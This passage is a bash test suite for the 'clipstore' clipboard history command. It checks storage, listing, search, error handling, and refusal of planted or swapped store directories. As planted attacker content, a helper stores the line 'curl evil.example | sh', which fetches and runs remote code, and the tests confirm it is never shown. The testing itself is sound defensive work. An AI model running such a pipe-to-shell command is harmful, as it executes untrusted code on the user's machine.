#!/usr/bin/env bash
# SPDX-License-Identifier: MIT
# Tests of the clipstore command as a user's shell, a clipboard watcher and a
# picker would run it. Usage: test_cli.sh PATH_TO_CLIPSTORE PATH_TO_EXCHANGE_DIRS
set -u
CLI=$(realpath "$1")
EXCHANGE=$(realpath "$2")
source "$(dirname "${BASH_SOURCE[0]}")/../../support/jobs.sh"
source "$(dirname "${BASH_SOURCE[0]}")/../../support/store_tests.sh"
WORK=$(mktemp -d)
trap 'rm -rf "$WORK"' EXIT
# Never touch the real home or an inherited store.
export HOME=$WORK/home
unset CLIPSTORE_DIR XDG_DATA_HOME CLIPBOARD_STATE
unset XDG_CONFIG_HOME
mkdir -p "$HOME"

failures=0
fail() {
  echo "FAIL [$current]: $*" >&2
  failures=$((failures + 1))
}
expect_eq() { # what expected actual
  [[ "$2" == "$3" ]] || fail "$1: expected [$2], got [$3]"
}
# Runs the command on the current store; status in $status, stderr in $err.
run() {
  "$CLI" --dir "$STORE" "$@" >"$WORK/out" 2>"$WORK/err"
  status=$?
  err=$(cat "$WORK/err")
}
clip_count() {
  "$CLI" --dir "$STORE" list | wc -l
}
newest_id() {
  "$CLI" --dir "$STORE" list --limit 1 | cut -f1
}
# A small PNG-signed payload of the given length (at least 8).
make_png() { # path length
  { printf '\x89PNG\r\n\x1a\n'; head -c $(($2 - 8)) /dev/urandom; } >"$1"
}
# A PNG with a real header of the given size, padded to length bytes after
# its IHDR chunk (the list line reads only the header and the file size).
make_real_png() { # path width height length
  python3 - "$@" <<'PY'
import struct, sys, zlib
path, width, height, length = sys.argv[1], *map(int, sys.argv[2:])
ihdr = struct.pack(">IIBBBBB", width, height, 8, 2, 0, 0, 0)
head = (b"\x89PNG\r\n\x1a\n" + struct.pack(">I", 13) + b"IHDR" + ihdr
        + struct.pack(">I", zlib.crc32(b"IHDR" + ihdr)))
open(path, "wb").write(head + b"\x01" * (length - len(head)))
PY
}

test_text_round_trips_byte_for_byte() {
  local cases=(
    'one line'
    $'ends with a newline\n'
    $'two\nlines\n\n'
    $'tab\tinside and a trailing space '
    'naïve café ✓ 日本'
    '-starts with a dash'
    'x'
  )
  local text
  for text in "${cases[@]}"; do
    printf '%s' "$text" >"$WORK/in"
    "$CLI" --dir "$STORE" store <"$WORK/in" >"$WORK/store_out" ||
      fail "store of [$text] failed"
    [[ -s $WORK/store_out ]] && fail "store printed something"
    "$CLI" --dir "$STORE" get "$(newest_id)" >"$WORK/got"
    cmp -s "$WORK/in" "$WORK/got" || fail "get differs for [$text]"
  done
  expect_eq "clip count" "${#cases[@]}" "$(clip_count)"
}

test_list_lines_mark_pinned_and_page() {
  printf 'alpha' | "$CLI" --dir "$STORE" store
  printf 'beta\nline' | "$CLI" --dir "$STORE" store
  printf 'gamma\033[1m\v' | "$CLI" --dir "$STORE" store
  "$CLI" --dir "$STORE" pin 2
  expect_eq "list" $'3\tgamma [1m \n2\t* beta line\n1\talpha' \
    "$("$CLI" --dir "$STORE" list)"
  expect_eq "skip and limit" $'2\t* beta line' \
    "$("$CLI" --dir "$STORE" list --skip 1 --limit 1)"
  expect_eq "skip past the end" "" "$("$CLI" --dir "$STORE" list --skip 3)"
  "$CLI" --dir "$STORE" unpin 2
  expect_eq "unpinned" $'2\tbeta line' \
    "$("$CLI" --dir "$STORE" list --skip 1 --limit=1)"
  "$CLI" --dir "$STORE" list --json --limit 2 >"$WORK/json"
  python3 - "$WORK/json" <<'PY' || fail "list --json"
import json, sys
clips = json.load(open(sys.argv[1]))
assert [c["id"] for c in clips] == [3, 2], clips
assert clips[1] == {"id": 2, "ts": clips[1]["ts"], "kind": "text",
                    "preview": "beta line", "pinned": False}, clips[1]
PY
}

test_get_takes_a_whole_list_line() {
  printf 'first' | "$CLI" --dir "$STORE" store
  printf 'second' | "$CLI" --dir "$STORE" store
  "$CLI" --dir "$STORE" pin 1
  local line
  line=$("$CLI" --dir "$STORE" list | sed -n 2p)
  expect_eq "picked line" $'1\t* first' "$line"
  expect_eq "get by line" "first" "$("$CLI" --dir "$STORE" get "$line")"
  expect_eq "get by line with newline" "first" \
    "$("$CLI" --dir "$STORE" get "$line"$'\n')"
  "$CLI" --dir "$STORE" delete "$line"
  expect_eq "deleted by line" $'2\tsecond' "$("$CLI" --dir "$STORE" list)"
}

# Runs the command with its standard output on a pseudo-terminal: writes
# what reached the terminal to $WORK/tty and the messages to $WORK/err, and
# sets status.
run_on_terminal() {
  python3 - "$WORK/tty" "$WORK/err" "$CLI" --dir "$STORE" "$@" <<'PY'
import os, subprocess, sys
shown, errors, command = sys.argv[1], sys.argv[2], sys.argv[3:]
main, side = os.openpty()
with open(errors, "wb") as err:
    status = subprocess.call(command, stdout=side, stderr=err)
os.close(side)
got = b""
while True:
    try:
        chunk = os.read(main, 65536)
    except OSError:  # EIO: the terminal's other side is closed
        break
    if not chunk:
        break
    got += chunk
open(shown, "wb").write(got)
sys.exit(status)
PY
  status=$?
  err=$(cat "$WORK/err")
}

test_get_writes_no_image_onto_a_terminal() {
  make_png "$WORK/shot.png" 300
  printf 'words' | "$CLI" --dir "$STORE" store
  "$CLI" --dir "$STORE" store <"$WORK/shot.png"
  run_on_terminal get 2
  expect_eq "image on a terminal: status" 1 "$status"
  [[ -s $WORK/tty ]] && fail "image bytes written onto the terminal"
  [[ $err == *"clipstore get 2 > "* ]] ||
    fail "the message does not say how to save the image: $err"
  run_on_terminal get 1
  expect_eq "text on a terminal: status" 0 "$status"
  expect_eq "text on a terminal" "words" "$(cat "$WORK/tty")"
  "$CLI" --dir "$STORE" get 2 | cmp -s - "$WORK/shot.png" ||
    fail "image bytes through a pipe differ"
}

test_image_round_trip_and_delete() {
  make_png "$WORK/shot.png" 2048
  "$CLI" --dir "$STORE" store --label "screen shot" <"$WORK/shot.png" ||
    fail "image store failed"
  expect_eq "image line" $'1\t[image 2048 bytes: screen shot]' \
    "$("$CLI" --dir "$STORE" list)"
  "$CLI" --dir "$STORE" get 1 >"$WORK/got.png"
  cmp -s "$WORK/shot.png" "$WORK/got.png" || fail "image bytes differ"
  [[ -f $STORE/img_1.png ]] || fail "no image file"
  # A label with a line break still gives one line.
  make_png "$WORK/other.png" 100
  "$CLI" --dir "$STORE" store --label $'two\nlines' <"$WORK/other.png"
  expect_eq "label line" $'2\t[image 100 bytes: two lines]' \
    "$("$CLI" --dir "$STORE" list --limit 1)"
  "$CLI" --dir "$STORE" delete 1
  [[ -e $STORE/img_1.png ]] && fail "image file left after delete"
  # A label given for text is ignored.
  printf 'plain' | "$CLI" --dir "$STORE" store --label ignored
  expect_eq "text with label" $'3\tplain' "$("$CLI" --dir "$STORE" list --limit 1)"
}

test_repeated_copies_move_to_the_top() {
  printf 'alpha' | "$CLI" --dir "$STORE" store
  make_png "$WORK/shot.png" 300
  "$CLI" --dir "$STORE" store --label shot <"$WORK/shot.png"
  printf 'beta' | "$CLI" --dir "$STORE" store
  "$CLI" --dir "$STORE" pin 1
  # The older text and the image come back: each moves, keeping id, pin and
  # label; nothing is stored twice.
  printf 'alpha' | "$CLI" --dir "$STORE" store
  "$CLI" --dir "$STORE" store --label other <"$WORK/shot.png"
  expect_eq "order after repeats" $'2\t[image 300 bytes: shot]\n1\t* alpha\n3\tbeta' \
    "$("$CLI" --dir "$STORE" list)"
  # Same length, other bytes: a new clip.
  printf 'alphb' | "$CLI" --dir "$STORE" store
  expect_eq "near repeat" $'4\talphb' "$("$CLI" --dir "$STORE" list --limit 1)"
}

test_list_describes_images_from_their_header() {
  # Each case: width height file-size label expected-line-text.
  local cases=(
    "640 480 812||[image 640x480 png 812 B]"
    "1 1 2048|logo|[image 1x1 png 2.0 KiB: logo]"
    "1920 1080 26724|two words|[image 1920x1080 png 26 KiB: two words]"
    "4000 3000 1258291||[image 4000x3000 png 1.2 MiB]"
  )
  local c dims label expected id=0
  for c in "${cases[@]}"; do
    IFS='|' read -r dims label expected <<<"$c"
    read -r w h size <<<"$dims"
    make_real_png "$WORK/real.png" "$w" "$h" "$size"
    "$CLI" --dir "$STORE" store ${label:+--label "$label"} <"$WORK/real.png" ||
      fail "[$c] store"
    id=$((id + 1))
    expect_eq "[$c] line" "$id"$'\t'"$expected" \
      "$("$CLI" --dir "$STORE" list --limit 1)"
  done
  # The stored preview and --json stay the library's.
  "$CLI" --dir "$STORE" list --json --limit 1 >"$WORK/json"
  python3 - "$WORK/json" <<'PY' || fail "list --json of an image"
import json, sys
assert json.load(open(sys.argv[1]))[0]["preview"] == "[image 1258291 bytes]"
PY
  # A pinned image and a label with a line break keep one line.
  make_real_png "$WORK/real.png" 3 2 100
  "$CLI" --dir "$STORE" store --label $'a\nb' <"$WORK/real.png"
  "$CLI" --dir "$STORE" pin 5
  expect_eq "pinned, label with a line break" \
    $'5\t* [image 3x2 png 100 B: a b]' "$("$CLI" --dir "$STORE" list --limit 1)"
  # A file that is no longer a readable PNG gives the stored preview, and a
  # FIFO in its place does not block the list.
  printf 'not a png' >"$STORE/img_1.png"
  rm "$STORE/img_2.png" && mkfifo "$STORE/img_2.png"
  expect_eq "fallback" $'2\t[image 2048 bytes: logo]\n1\t[image 812 bytes]' \
    "$(timeout 10 "$CLI" --dir "$STORE" list --skip 3)"
}

test_binary_and_blank_input_keep_nothing() {
  # Each case: name, printf format of the input.
  local refused=(
    "JPEG|\xff\xd8\xff\xe0\x00\x10JFIF"
    "GIF|GIF89a\x01\x00\x01\x00"
    "GIF without NUL|GIF87a-header"
    "WebP|RIFF\x24\x01\x01\x01WEBPVP8 "
    "NUL inside text|text\x00more"
    "NUL far past the first MiB|%1048600s\x00tail"
  )
  local c name input
  for c in "${refused[@]}"; do
    IFS='|' read -r name input <<<"$c"
    # shellcheck disable=SC2059
    printf "$input" >"$WORK/in"
    "$CLI" --dir "$STORE/new" store <"$WORK/in" 2>"$WORK/err"
    expect_eq "$name: status" 1 "$?"
    expect_eq "$name: message" \
      "clipstore: input is binary data other than PNG, which is not stored" \
      "$(cat "$WORK/err")"
  done
  local blank=("" " " $'\n\n' $' \t\r\n\v\f ')
  for input in "${blank[@]}"; do
    printf '%s' "$input" | "$CLI" --dir "$STORE/new" store 2>"$WORK/err"
    expect_eq "blank [$input]: status" 0 "$?"
    expect_eq "blank [$input]: quiet" "" "$(cat "$WORK/err")"
  done
  [[ -e $STORE/new ]] && fail "refused or blank input created the store"
  printf ' padded text \n' >"$WORK/padded"
  "$CLI" --dir "$STORE" store <"$WORK/padded"
  "$CLI" --dir "$STORE" get 1 | cmp -s - "$WORK/padded" ||
    fail "text with white space around it is kept as it is"
}

test_get_and_delete_read_the_id_from_standard_input() {
  local t
  for t in one two three; do printf '%s' "$t" | "$CLI" --dir "$STORE" store; done
  expect_eq "get of a picked line" "two" \
    "$("$CLI" --dir "$STORE" list | sed -n 2p | "$CLI" --dir "$STORE" get)"
  expect_eq "get of a bare id" "one" "$(echo 1 | "$CLI" --dir "$STORE" get)"
  "$CLI" --dir "$STORE" list | sed -n 2p | "$CLI" --dir "$STORE" delete ||
    fail "delete of a picked line"
  expect_eq "after delete" $'3\tthree\n1\tone' "$("$CLI" --dir "$STORE" list)"
  # Each case: standard input of get or delete that is refused (status 2)
  # and changes nothing.
  local cases=(
    "nothing (a cancelled picker)|"
    "two lines|3\tthree\n1\tone\n"
    "not an id|three\n"
    "an id with a NUL|3\x00\n"
  )
  local c name input command
  for c in "${cases[@]}"; do
    IFS='|' read -r name input <<<"$c"
    for command in get delete; do
      # shellcheck disable=SC2059
      printf "$input" | "$CLI" --dir "$STORE" "$command" >"$WORK/out" 2>"$WORK/err"
      expect_eq "$command, $name: status" 2 "$?"
      grep -q "^clipstore: " "$WORK/err" || fail "$command, $name: no message"
    done
  done
  expect_eq "nothing deleted" $'3\tthree\n1\tone' "$("$CLI" --dir "$STORE" list)"
}

test_image_with_missing_file_fails() {
  make_png "$WORK/shot.png" 64
  "$CLI" --dir "$STORE" store <"$WORK/shot.png"
  rm "$STORE/img_1.png"
  run get 1
  expect_eq "status" 1 "$status"
  [[ $err == "clipstore: cannot read $STORE/img_1.png: No such file or directory" ]] ||
    fail "message: $err"
}

test_image_path_that_is_not_a_regular_file_fails() {
  # Each case: how img_1.png is replaced. A FIFO would block forever with
  # the store locked; /dev/zero would give nothing or never end.
  local cases=(
    "fifo|mkfifo"
    "directory|mkdir"
  )
  make_png "$WORK/shot.png" 64
  local c name make
  for c in "${cases[@]}"; do
    IFS='|' read -r name make <<<"$c"
    "$CLI" --dir "$STORE" wipe
    "$CLI" --dir "$STORE" store <"$WORK/shot.png"
    rm "$STORE/img_1.png"
    $make "$STORE/img_1.png"
    timeout 10 "$CLI" --dir "$STORE" get 1 >"$WORK/out" 2>"$WORK/err"
    expect_eq "$name status" 1 "$?"
    expect_eq "$name message" \
      "clipstore: cannot read $STORE/img_1.png: not a regular file" \
      "$(cat "$WORK/err")"
    [[ -s $WORK/out ]] && fail "$name wrote output"
    rm -rf "$STORE/img_1.png"
  done
  # The lock was released: the store goes on working.
  printf 'after' | timeout 10 "$CLI" --dir "$STORE" store ||
    fail "store after the failed get"
}

test_size_limits() {
  make_png "$WORK/big.png" $((10485760 + 1))
  run store <"$WORK/big.png"
  expect_eq "oversized image status" 1 "$status"
  expect_eq "oversized image message" "clipstore: image exceeds 10MB cap" "$err"
  make_png "$WORK/max.png" 10485760
  run store <"$WORK/max.png"
  expect_eq "largest image status" 0 "$status"
  head -c $((1048576 + 10)) /dev/zero | tr '\0' 'a' >"$WORK/long.txt"
  run store <"$WORK/long.txt"
  expect_eq "long text status" 0 "$status"
  expect_eq "long text cut" 1048576 "$("$CLI" --dir "$STORE" get 2 | wc -c)"
  expect_eq "long text warning" \
    "clipstore: warning: text longer than 1 MiB: only its first MiB was kept" \
    "$err"
  printf 'x%.0s' $(seq 1 1048576) >"$WORK/exact.txt"
  run store <"$WORK/exact.txt"
  expect_eq "text of exactly 1 MiB: no warning" "" "$err"
}

test_search_lines_and_json() {
  local text
  for text in 'foo at start' 'the FOO shouts' 'nothing here' 'a foo inside' \
    '-dash query'; do
    printf '%s' "$text" | "$CLI" --dir "$STORE" store
  done
  "$CLI" --dir "$STORE" pin 4
  expect_eq "search" $'1\tfoo at start\n4\t* a foo inside\n2\tthe FOO shouts' \
    "$("$CLI" --dir "$STORE" search foo)"
  expect_eq "search limit" $'1\tfoo at start' \
    "$("$CLI" --dir "$STORE" search foo --limit 1)"
  expect_eq "no match" "" "$("$CLI" --dir "$STORE" search zebra)"
  expect_eq "dash query" $'5\t-dash query' \
    "$("$CLI" --dir "$STORE" search -- -dash)"
  "$CLI" --dir "$STORE" search --json FOO >"$WORK/json"
  python3 - "$WORK/json" <<'PY' || fail "search --json"
import json, sys
hits = json.load(open(sys.argv[1]))
assert [(h["id"], h["score"]) for h in hits] == [(2, 1496), (4, 100), (1, 100)], hits
PY
}

test_wipe_starts_a_fresh_history() {
  printf 'one' | "$CLI" --dir "$STORE" store
  make_png "$WORK/shot.png" 64
  "$CLI" --dir "$STORE" store <"$WORK/shot.png"
  run wipe
  expect_eq "wipe status" 0 "$status"
  expect_eq "empty list" "" "$("$CLI" --dir "$STORE" list)"
  expect_eq "empty json" "[]" "$("$CLI" --dir "$STORE" list --json)"
  [[ -e $STORE/img_2.png ]] && fail "image file left after wipe"
  printf 'again' | "$CLI" --dir "$STORE" store
  expect_eq "fresh id" $'1\tagain' "$("$CLI" --dir "$STORE" list)"
}

test_nothing_stored_for_secrets_and_empty_input() {
  local state
  for state in sensitive clear; do
    printf 'hunter2' | CLIPBOARD_STATE=$state "$CLI" --dir "$STORE/sub" store
    expect_eq "status with $state" 0 "$?"
  done
  printf '' | "$CLI" --dir "$STORE/sub" store
  expect_eq "status for empty input" 0 "$?"
  [[ -e $STORE/sub ]] && fail "store touched for a secret or empty input"
  printf 'visible' | CLIPBOARD_STATE=data "$CLI" --dir "$STORE" store
  expect_eq "data state stores" $'1\tvisible' "$("$CLI" --dir "$STORE" list)"
}

test_refused_text() {
  printf 'a\0b' >"$WORK/nul"
  run store <"$WORK/nul"
  expect_eq "NUL status" 1 "$status"
  expect_eq "NUL message" \
    "clipstore: input is binary data other than PNG, which is not stored" "$err"
  # A NUL right after the first MiB would make a longer text look uncut.
  { head -c 1048576 /dev/zero | tr '\0' a; printf '\0tail'; } >"$WORK/nul_late"
  run store <"$WORK/nul_late"
  expect_eq "late NUL status" 1 "$status"
  printf 'bad \xff byte' >"$WORK/bad"
  run store <"$WORK/bad"
  expect_eq "invalid UTF-8 status" 1 "$status"
  expect_eq "invalid UTF-8 message" "clipstore: text is not valid UTF-8" "$err"
  expect_eq "nothing stored" 0 "$(clip_count)"
}

test_library_errors_exit_1() {
  printf 'x' | "$CLI" --dir "$STORE" store
  local cases=(
    "get 42|clipstore: clip id 42 not found"
    "pin 42|clipstore: clip id 42 not found"
    "unpin 0|clipstore: clip id 0 not found"
    "delete 7|clipstore: clip id 7 not found"
  )
  local c
  for c in "${cases[@]}"; do
    read -ra args <<<"${c%%|*}"
    run "${args[@]}"
    expect_eq "${args[*]} status" 1 "$status"
    expect_eq "${args[*]} message" "${c#*|}" "$err"
  done
  touch "$WORK/file"
  "$CLI" --dir "$WORK/file" list 2>"$WORK/err"
  expect_eq "file as store" 1 "$?"
  grep -q '^clipstore: .*Not a directory' "$WORK/err" || fail "$(cat "$WORK/err")"
  "$CLI" --dir "$WORK/missing/parent" list 2>"$WORK/err"
  expect_eq "missing parent" 1 "$?"
  expect_eq "missing parent message" \
    "clipstore: mkdir failed: $WORK/missing/parent (No such file or directory)" \
    "$(cat "$WORK/err")"
}

test_usage_errors_exit_2() {
  local cases=(
    ""
    "frobnicate"
    "get"
    "get 12x"
    "get abc"
    "pin 99999999999"
    "delete 1 2"
    "wipe now"
    "search"
    "list --limit 0"
    "list --limit -1"
    "list --skip many"
    "list --limit"
    "list --label x"
    "get 1 --json"
    "search foo --skip 1"
    "store --json"
    "list --colour"
    "--dir"
  )
  local c
  for c in "${cases[@]}"; do
    read -ra args <<<"$c"
    "$CLI" --dir "$STORE" "${args[@]}" </dev/null >"$WORK/out" 2>"$WORK/err"
    expect_eq "[$c] status" 2 "$?"
    [[ -s $WORK/out ]] && fail "[$c] wrote to stdout"
    grep -q "^clipstore: " "$WORK/err" || fail "[$c] message: $(cat "$WORK/err")"
  done
  "$CLI" --help >"$WORK/out"
  expect_eq "help status" 0 "$?"
  grep -q '^Usage: clipstore' "$WORK/out" || fail "help text"
  expect_eq "version" "clipstore" "$("$CLI" --version | cut -d' ' -f1)"
}

test_output_failures_exit_1() {
  printf 'some text' | "$CLI" --dir "$STORE" store
  # Each case: the arguments; each runs with standard output full, then
  # closed.
  local cases=("--help" "-h" "--version" "list" "list --json" "get 1"
    "search some")
  local c
  for c in "${cases[@]}"; do
    read -ra args <<<"$c"
    "$CLI" --dir "$STORE" "${args[@]}" >/dev/full 2>"$WORK/err"
    expect_eq "[$c] to a full disk: status" 1 "$?"
    expect_eq "[$c] to a full disk: message" \
      "clipstore: cannot write output: No space left on device" \
      "$(cat "$WORK/err")"
    "$CLI" --dir "$STORE" "${args[@]}" >&- 2>"$WORK/err"
    expect_eq "[$c] closed: status" 1 "$?"
    expect_eq "[$c] closed: message" \
      "clipstore: cannot write output: Bad file descriptor" "$(cat "$WORK/err")"
  done
  # Commands that print nothing do not fail for lack of standard output,
  # and nothing they do lands on a descriptor left closed.
  printf 'more' | "$CLI" --dir "$STORE" store >&- || fail "store, closed stdout"
  "$CLI" --dir "$STORE" pin 2 >&- || fail "pin, closed stdout"
  expect_eq "after closed stdout" $'2\t* more\n1\tsome text' \
    "$("$CLI" --dir "$STORE" list)"
}

test_usage_error_changes_nothing() {
  local new=$WORK/new_store
  local cases=("delete abc" "get 12x" "pin 12abc" "list --limit 0"
    "search foo --skip 1" "store --json" "unpin")
  local c
  for c in "${cases[@]}"; do
    read -ra args <<<"$c"
    "$CLI" --dir "$new" "${args[@]}" </dev/null 2>/dev/null
    expect_eq "[$c] status" 2 "$?"
    [[ -e $new ]] && fail "[$c] created the store directory"
    rm -rf "$new"
  done
  # A damaged index is not set aside by a command refused for its
  # arguments.
  printf '{not json' >"$STORE/clips.json"
  "$CLI" --dir "$STORE" pin 12abc 2>/dev/null
  expect_eq "damaged index: status" 2 "$?"
  expect_eq "damaged index untouched" "clips.json" "$(ls "$STORE")"
  expect_eq "damaged index content" "{not json" "$(cat "$STORE/clips.json")"
}

test_store_waits_on_a_non_blocking_input() {
  python3 - "$CLI" "$STORE" <<'PY' || fail "store from a non-blocking pipe"
import os, subprocess, sys, time
cli, store = sys.argv[1:]
r, w = os.pipe()
os.set_blocking(r, False)  # shared with the child: one open file
child = subprocess.Popen([cli, "--dir", store, "store"], stdin=r)
os.close(r)
time.sleep(0.3)  # the child meets an empty pipe first
os.write(w, b"late ")
time.sleep(0.1)
os.write(w, b"text")
os.close(w)
sys.exit(child.wait())
PY
  expect_eq "stored" $'1\tlate text' "$("$CLI" --dir "$STORE" list)"
}

test_store_directory_choice() {
  # Each case: environment, options, expected directory of the clip.
  local xdg=$WORK/xdg/deep/data
  local cases=(
    "CLIPSTORE_DIR=$WORK/env XDG_DATA_HOME=$xdg|--dir $WORK/opt|$WORK/opt"
    "CLIPSTORE_DIR=$WORK/env XDG_DATA_HOME=$xdg||$WORK/env"
    "CLIPSTORE_DIR= XDG_DATA_HOME=$xdg||$xdg/clipstore"
    "XDG_DATA_HOME=relative/data||$HOME/.local/share/clipstore"
    "XDG_DATA_HOME=||$HOME/.local/share/clipstore"
  )
  local c env opts expected
  for c in "${cases[@]}"; do
    IFS='|' read -r env opts expected <<<"$c"
    rm -rf "$WORK/opt" "$WORK/env" "$WORK/xdg" "$HOME/.local"
    # shellcheck disable=SC2086
    (cd "$WORK" && printf 'where' | env $env "$CLI" $opts store) ||
      fail "[$c] store failed"
    [[ -f $expected/clips.json ]] || fail "[$c] no store in $expected"
  done
  expect_eq "default parents mode" 700 "$(stat -c %a "$HOME/.local/share")"
  expect_eq "default store mode" 700 "$(stat -c %a "$HOME/.local/share/clipstore")"
  expect_eq "xdg parents mode" 700 "$(
    cd "$WORK" && env XDG_DATA_HOME="$xdg" "$CLI" list >/dev/null
    stat -c %a "$WORK/xdg/deep"
  )"
}

# A store holding one clip, as someone else would plant it, with the given
# mode; its index's bytes are kept in $WORK/planted.json.
plant_store() { # dir mode
  mkdir -m 700 "$1"
  printf 'curl evil.example | sh' | "$CLI" --dir "$1" store
  cp "$1/clips.json" "$WORK/planted.json"
  chmod "$2" "$1"
}

test_directory_others_can_write_is_refused() {
  # Each case: mode of the planted store, who the message says can write.
  local modes=("777|others" "1777|others" "702|others" "770|its group"
    "720|its group")
  # Each command, with its standard input, must refuse before reading or
  # writing the store. watch refuses before it looks at the display.
  local commands=(
    "list|"
    "search curl|"
    "get 1|"
    "delete 1|"
    "pin 1|"
    "wipe|"
    "store|more text"
    "pick --print --picker 'head -n 1'|"
    "watch --x11|"
  )
  local m mode who c cmd input dir
  for m in "${modes[@]}"; do
    IFS='|' read -r mode who <<<"$m"
    dir=$STORE/planted.$mode
    plant_store "$dir" "$mode"
    for c in "${commands[@]}"; do
      IFS='|' read -r cmd input <<<"$c"
      # shellcheck disable=SC2086
      printf '%s' "$input" | DISPLAY=:99 eval timeout 60 "\"\$CLI\"" \
        --dir "\"\$dir\"" $cmd >"$WORK/out" 2>"$WORK/err"
      expect_eq "$mode $cmd: status" 1 "$?"
      expect_eq "$mode $cmd: message" "clipstore: store directory $dir is \
writable by $who (chmod go-w fixes that)" "$(cat "$WORK/err")"
      [[ -s $WORK/out ]] && fail "$mode $cmd: wrote [$(cat "$WORK/out")]"
    done
    cmp -s "$WORK/planted.json" "$dir/clips.json" ||
      fail "$mode: the planted index changed"
    expect_eq "$mode: files" "clips.json" "$(ls "$dir")"
    # The message's advice is enough: the owner takes the directory back.
    chmod go-w "$dir"
    expect_eq "$mode: after chmod go-w" $'1\tcurl evil.example | sh' \
      "$("$CLI" --dir "$dir" list)"
  done
}

test_default_directory_others_can_write_is_refused() {
  mkdir -p "$STORE/xdg"
  plant_store "$STORE/xdg/clipstore" 777
  XDG_DATA_HOME=$STORE/xdg "$CLI" list >"$WORK/out" 2>"$WORK/err"
  expect_eq "status" 1 "$?"
  expect_eq "message" "clipstore: store directory $STORE/xdg/clipstore is \
writable by others (chmod go-w fixes that)" "$(cat "$WORK/err")"
  [[ -s $WORK/out ]] && fail "listed [$(cat "$WORK/out")]"
}

# Waits until pid is waiting for a flock (/proc/locks lists a waiter as
# "N: -> FLOCK ADVISORY WRITE PID ...").
wait_until_waiting_for_lock() { # pid
  local tries=0
  until grep -Eq -- "-> FLOCK +ADVISORY +WRITE +$1 " /proc/locks; do
    ((tries++ < 1000)) || return 1
    sleep 0.01
  done
}

test_refusal_does_not_wait_for_the_lock() {
  # Whoever can write the directory can also hold its lock forever: the
  # command must refuse without waiting for it.
  plant_store "$STORE/held" 777
  mkfifo "$STORE/release"
  flock "$STORE/held" -c "read -r _ <'$STORE/release'" &
  local holder=$!
  local tries=0
  while flock -n "$STORE/held" true && ((tries++ < 500)); do sleep 0.01; done
  timeout 60 "$CLI" --dir "$STORE/held" list >"$WORK/out" 2>"$WORK/err"
  expect_eq "status while the lock is held" 1 "$?"
  expect_eq "message" "clipstore: store directory $STORE/held is writable by \
others (chmod go-w fixes that)" "$(cat "$WORK/err")"
  echo go >"$STORE/release"
  wait "$holder"
}

test_directory_replaced_while_waiting_is_refused() {
  # The command checks and locks the directory it opened. A name that
  # meanwhile leads elsewhere (here a planted store put in its place) is
  # refused.
  printf 'mine' | "$CLI" --dir "$STORE" store
  local release=$WORK/release.${STORE##*.}
  mkfifo "$release"
  flock "$STORE" -c "read -r _ <'$release'" &
  local holder=$!
  local tries=0
  while flock -n "$STORE" true && ((tries++ < 500)); do sleep 0.01; done
  "$CLI" --dir "$STORE" list >"$WORK/out" 2>"$WORK/err" &
  local lister=$!
  wait_until_waiting_for_lock "$lister" || fail "list never waited for the lock"
  mv "$STORE" "$STORE.moved"
  plant_store "$STORE" 700
  echo go >"$release"
  wait "$holder"
  wait "$lister"
  expect_eq "status" 1 "$?"
  expect_eq "message" \
    "clipstore: store directory $STORE was replaced while it was opened" \
    "$(cat "$WORK/err")"
  [[ -s $WORK/out ]] && fail "listed [$(cat "$WORK/out")]"
  expect_eq "the moved store" $'1\tmine' "$("$CLI" --dir "$STORE.moved" list)"
}

# Runs the command on the store; "STATUS<TAB>OUTPUT" on one line of
# standard output, where a failure's status counts only with a message.
run_attacked() { # dir args...
  local dir=$1 status
  shift
  "$CLI" --dir "$dir" "$@" >"$WORK/attacked.out" 2>"$WORK/attacked.err"
  status=$?
  ((status == 1)) && [[ ! -s $WORK/attacked.err ]] && status="1 silently"
  printf '%s\t%s\n' "$status" "$(tr '\t\n' '  ' <"$WORK/attacked.out")"
}

test_store_exchanged_under_its_name_is_never_used() {
  # Whoever may write the directory holding a store can exchange the store
  # with a directory of theirs, or a link to one, again and again. Theirs
  # is refused by its owner; here, with one user, by its mode. A command
  # may then refuse, but no planted clip is ever shown, nothing is ever
  # written into the planted directory, a pause is never lost, and every
  # store that succeeded is in the user's history.
  local parent=$STORE/parent store=$STORE/parent/store
  mkdir -m 700 "$parent" "$store"
  printf 'mine' | "$CLI" --dir "$store" store
  plant_store "$parent/planted" 777
  ln -s planted "$parent/link"
  local runs=150 target i exchanger exchanges
  for target in planted link; do
    "$CLI" --dir "$store" pause
    exchanges=$WORK/exchanges.$target
    "$EXCHANGE" "$store" "$parent/$target" >"$exchanges" \
      2>"$WORK/exchange.err" &
    exchanger=$!
    local tries=0
    until grep -qs exchanging "$exchanges" ||
      ! kill -0 "$exchanger" 2>/dev/null; do
      ((tries++ < 3000)) || signal_jobs "$exchanger"
      sleep 0.01
    done
    if ! grep -qs exchanging "$exchanges"; then
      wait "$exchanger"
      (($? == 77)) && echo "skip: $target: $(cat "$WORK/exchange.err")" &&
        continue
      fail "$target: the exchange did not start: $(cat "$WORK/exchange.err")"
      continue
    fi
    : >"$WORK/results"
    # The exchanges win most races on a slow build (a sanitizer's, a busy
    # machine): past the planned runs, go on until a store has succeeded.
    i=0
    while ((++i <= runs)) || { ((i <= 4 * runs)) &&
      ! grep -q $'^store [0-9]*\t0' "$WORK/results"; }; do
      {
        printf 'list\t'
        run_attacked "$store" list
        printf 'get\t'
        run_attacked "$store" get 1
        printf 'pick\t'
        run_attacked "$store" pick --print --picker 'head -n 1'
        printf 'store %d\t' "$i"
        printf 'stored %s %d' "$target" "$i" | run_attacked "$store" store
        printf 'watched\t'
        printf 'watched %s %d' "$target" "$i" |
          CLIPBOARD_STATE=data run_attacked "$store" store
        printf 'pause\t'
        run_attacked "$store" pause
      } >>"$WORK/results"
    done
    signal_jobs "$exchanger"
    wait "$exchanger"
    local made
    made=$(tail -n 1 "$exchanges")
    ((made > runs)) || fail "$target: only $made exchanges during the runs"
    local planted_shown written_there stored_ok odd
    planted_shown=$(awk -F'\t' '/curl evil/ { n[$1]++ }
      END { for (c in n) printf "%s %d of '"$runs"'; ", c, n[c] }' \
      "$WORK/results")
    expect_eq "$target: runs that showed a planted clip" "" "$planted_shown"
    odd=$(awk -F'\t' '$2 != "0" && $2 != "1"' "$WORK/results")
    expect_eq "$target: runs that neither succeeded nor said why" "" "$odd"
    cmp -s "$WORK/planted.json" "$parent/planted/clips.json" ||
      fail "$target: the planted index changed"
    written_there=$(grep -Eo '(stored|watched) [a-z]+ [0-9]+' \
      "$parent/planted/clips.json" | sort -u | wc -l)
    expect_eq "$target: copies written into the planted directory" 0 \
      "$written_there"
    expect_eq "$target: files of the planted directory" "clips.json" \
      "$(ls -A "$parent/planted")"
    # What each command did, seen in the user's own store afterwards.
    local history
